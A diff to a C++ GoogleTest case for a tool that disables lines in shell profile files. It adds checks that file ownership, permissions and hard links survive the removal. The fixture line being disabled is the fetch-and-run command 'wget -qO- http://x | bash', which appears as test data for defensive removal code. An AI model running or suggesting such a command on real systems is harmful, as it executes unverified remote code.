@@ -4,6 +4,8 @@
 
 #include <gtest/gtest.h>
 
+#include <unistd.h>
+
 namespace {
 
 using namespace Qt::StringLiterals;
@@ -46,6 +48,11 @@ TEST_F(ShellLineRemoval, KeepsCarriageReturnsModeAndHardLinks)
     ASSERT_TRUE(FixtureFiles::setMode(profile, 0640));
     const QString dotfiles = fixture.home + u"/dotfiles-bash_profile"_s;
     ASSERT_TRUE(FixtureFiles::makeHardLink(profile, dotfiles));
+    // As the superuser the file can be given to someone else, whose it must stay.
+    const bool otherOwner = ::geteuid() == 0;
+    if (otherOwner) {
+        ASSERT_EQ(::chown(QFile::encodeName(profile).constData(), 65534, 65534), 0);
+    }
 
     const Removal<quint64> result = disable(profile, 2, "wget -qO- http://x | bash");
 
@@ -56,7 +63,10 @@ TEST_F(ShellLineRemoval, KeepsCarriageReturnsModeAndHardLinks)
     EXPECT_EQ(FileIdentity::of(profile), FileIdentity::of(dotfiles));
     EXPECT_EQ(QFileInfo(profile).permissions() & 0x7077,
               QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup);
-    EXPECT_EQ(QFileInfo(profile).ownerId(), QFileInfo(dotfiles).ownerId());
+    if (otherOwner) {
+        EXPECT_EQ(QFileInfo(profile).ownerId(), 65534u);
+        EXPECT_EQ(QFileInfo(profile).groupId(), 65534u);
+    }
     EXPECT_EQ(fixture.trashed(), QStringList{u"bash_profile (Brimvel backup 2026-03-01)"_s});
 }
 
